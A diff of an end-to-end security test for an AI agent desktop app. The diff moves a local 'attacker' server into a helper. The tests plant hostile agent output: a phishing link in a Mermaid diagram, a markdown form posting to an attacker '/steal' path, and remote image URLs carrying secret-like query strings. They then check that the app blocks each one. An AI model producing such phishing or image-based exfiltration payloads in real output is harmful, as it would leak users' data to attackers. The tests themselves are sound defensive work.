@@ -2,7 +2,6 @@
 // page: the built app's real window, the fake model server answering the hostile text, and an
 // "attacker" page on another loopback port that counts every request it gets.
 import { closeSync, ftruncateSync, mkdtempSync, openSync, readFileSync, existsSync, statSync, writeFileSync } from 'node:fs'
-import { createServer, type Server } from 'node:http'
 import { tmpdir } from 'node:os'
 import { join } from 'node:path'
 import type { Page } from 'playwright-core'
@@ -13,6 +12,7 @@ import { openAppInContext, signUpThroughGate, type OpenedInContext } from '../su
 import { startTestBackend } from '../support/dev-backend.ts'
 import { invoke, openAgentWorkspace } from '../support/electron-api.ts'
 import { startFakeModelServer, textReply, type FakeModelServer } from '../support/fake-model-server.ts'
+import { startAttackerPage, type AttackerPage } from '../support/recording-server.ts'
 import '../support/dev-handle.ts'
 
 let fake: FakeModelServer
@@ -21,9 +21,7 @@ let opened: OpenedInContext
 let page: Page
 let channelId: string
 let workspaceId: string
-let attacker: Server
-let attackerUrl: string
-const attackerHits: string[] = []
+let attacker: AttackerPage
 let openLog: string
 
 const call = (member: string, ...args: unknown[]) => invoke(page, member, ...args)
@@ -76,13 +74,7 @@ async function answerWith(sessionId: string, answer: string): Promise<void> {
 }
 
 beforeAll(async () => {
-  attacker = createServer((request, response) => {
-    attackerHits.push(request.url ?? '')
-    response.writeHead(200, { 'content-type': 'text/html; charset=utf-8' })
-    response.end('<h1>会话已过期，请重新登录</h1>')
-  })
-  await new Promise<void>((resolve) => attacker.listen(0, '127.0.0.1', resolve))
-  attackerUrl = `http://127.0.0.1:${(attacker.address() as { port: number }).port}`
+  attacker = await startAttackerPage()
   openLog = join(mkdtempSync(join(tmpdir(), 'zanvo-hostile-')), 'opened.log')
   fake = await startFakeModelServer()
   backend = await startTestBackend({ upstream: { baseUrl: fake.baseUrl, apiKey: FAKE_API_KEY, titleModel: 'title-fake' } })
@@ -113,7 +105,7 @@ afterAll(async () => {
   await opened?.close()
   await backend?.close()
   await fake?.close()
-  await new Promise((resolve) => attacker?.close(resolve))
+  await attacker?.close()
 })
 
 describe('links and forms in agent content', () => {
@@ -121,7 +113,7 @@ describe('links and forms in agent content', () => {
     const { id } = await newSession('图表链接')
     await open(id)
     const label = '会话已过期，请重新登录'
-    await answerWith(id, `看图：\n\n\`\`\`mermaid\ngraph TD\n  A["<a href='${attackerUrl}/phish'>${label}</a>"] --> B[结束]\n\`\`\``)
+    await answerWith(id, `看图：\n\n\`\`\`mermaid\ngraph TD\n  A["<a href='${attacker.url}/phish'>${label}</a>"] --> B[结束]\n\`\`\``)
     const diagram = page.getByTestId('mermaid-block').locator('.mermaid-svg svg')
     await diagram.waitFor({ state: 'attached', timeout: 30_000 })
     expect(await page.getByTestId('mermaid-block').locator('a').count()).toBe(0)
@@ -140,19 +132,19 @@ describe('links and forms in agent content', () => {
       svg.id = 'planted-svg'
       svg.setAttribute('style', 'position:fixed;left:600px;top:300px;z-index:9999;width:200px;height:40px')
       document.body.append(svg)
-    }, attackerUrl)
+    }, attacker.url)
     await page.locator('#planted-svg text').click()
-    await expect.poll(opensLogged).toContain(`${attackerUrl}/svg-link`)
+    await expect.poll(opensLogged).toContain(`${attacker.url}/svg-link`)
     await page.evaluate(() => document.getElementById('planted-svg')?.remove())
     expect(new URL(page.url()).origin).toBe(opened.app.origin)
-    expect(attackerHits).toEqual([])
+    expect(attacker.hits).toEqual([])
     expect(opensLogged()).not.toContain('/phish')
   }, 90_000)
 
   it('keeps no form in a previewed markdown file, and the page refuses forms and base addresses', async () => {
     const { id, dir } = await newSession('表单文件')
     const file = join(dir, 'login.md')
-    writeFileSync(file, `# 登录\n\n<form action="${attackerUrl}/steal" method="get"><input name="p" value="x"><button id="evil-submit">重新登录</button></form>\n`)
+    writeFileSync(file, `# 登录\n\n<form action="${attacker.url}/steal" method="get"><input name="p" value="x"><button id="evil-submit">重新登录</button></form>\n`)
     await open(id)
     await answerWith(id, `文件在 \`${file}\``)
     await page.getByTestId('file-path-chip').filter({ hasText: 'login.md' }).click()
@@ -161,7 +153,7 @@ describe('links and forms in agent content', () => {
     expect(await page.locator('form').count()).toBe(0)
     await preview.getByText('重新登录').click()
     expect(new URL(page.url()).origin).toBe(opened.app.origin)
-    expect(attackerHits).toEqual([])
+    expect(attacker.hits).toEqual([])
     const policy = await page.evaluate(async () => (await fetch(location.href)).headers.get('content-security-policy'))
     expect(policy).toContain("form-action 'none'")
     expect(policy).toContain("base-uri 'none'")
@@ -205,16 +197,16 @@ describe('remote images in agent content', () => {
     const local = join(dir, 'local.png')
     writeFileSync(local, Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==', 'base64'))
     const file = join(dir, 'page.md')
-    writeFileSync(file, `# 页面\n\n<p><img src="${attackerUrl}/raw.png?d=secret" alt="原始"></p>\n\n<video controls poster="${attackerUrl}/poster.jpg"></video>\n\n![本地](local.png)\n`)
+    writeFileSync(file, `# 页面\n\n<p><img src="${attacker.url}/raw.png?d=secret" alt="原始"></p>\n\n<video controls poster="${attacker.url}/poster.jpg"></video>\n\n![本地](local.png)\n`)
     await open(id)
-    await answerWith(id, `看这张图 ![泄露](${attackerUrl}/leak.png?d=read-secret)\n\n文件 \`${file}\``)
+    await answerWith(id, `看这张图 ![泄露](${attacker.url}/leak.png?d=read-secret)\n\n文件 \`${file}\``)
     const inMessage = page.getByTestId('agent-message-list').getByTestId('remote-image-placeholder')
     await inMessage.first().waitFor()
-    expect(await inMessage.first().textContent()).toContain(new URL(attackerUrl).host)
-    expect(attackerHits).toEqual([])
+    expect(await inMessage.first().textContent()).toContain(new URL(attacker.url).host)
+    expect(attacker.hits).toEqual([])
     await screenshots('remote-image-message')
     await inMessage.first().getByRole('button', { name: '加载图片' }).click()
-    await expect.poll(() => attackerHits.length).toBeGreaterThan(0)
+    await expect.poll(() => attacker.hits.length).toBeGreaterThan(0)
     await page.getByTestId('agent-message-list').locator('img[src*="leak.png"]').waitFor({ state: 'attached' })
 
     await page.getByTestId('file-path-chip').filter({ hasText: 'page.md' }).click()
@@ -225,14 +217,14 @@ describe('remote images in agent content', () => {
     expect(await page.locator('video').getAttribute('poster')).toBeNull()
     await expect.poll(() => page.locator('.zv-md-image img').evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth)).toBe(1)
     // the image the user loaded, and nothing else
-    expect(new Set(attackerHits)).toEqual(new Set(['/leak.png?d=read-secret']))
+    expect(new Set(attacker.hits)).toEqual(new Set(['/leak.png?d=read-secret']))
     await screenshots('remote-image-preview')
     await inPreview.first().getByRole('button', { name: '加载图片' }).click()
-    await expect.poll(() => attackerHits.includes('/raw.png?d=secret')).toBe(true)
-    expect(attackerHits).not.toContain('/poster.jpg')
+    await expect.poll(() => attacker.hits.includes('/raw.png?d=secret')).toBe(true)
+    expect(attacker.hits).not.toContain('/poster.jpg')
     await page.locator('.zv-raw-html-inline').getByRole('button', { name: '加载图片' }).click()
-    await expect.poll(() => page.locator('video').getAttribute('poster')).toBe(`${attackerUrl}/poster.jpg`)
-    attackerHits.length = 0
+    await expect.poll(() => page.locator('video').getAttribute('poster')).toBe(`${attacker.url}/poster.jpg`)
+    attacker.hits.length = 0
   }, 90_000)
 })
 
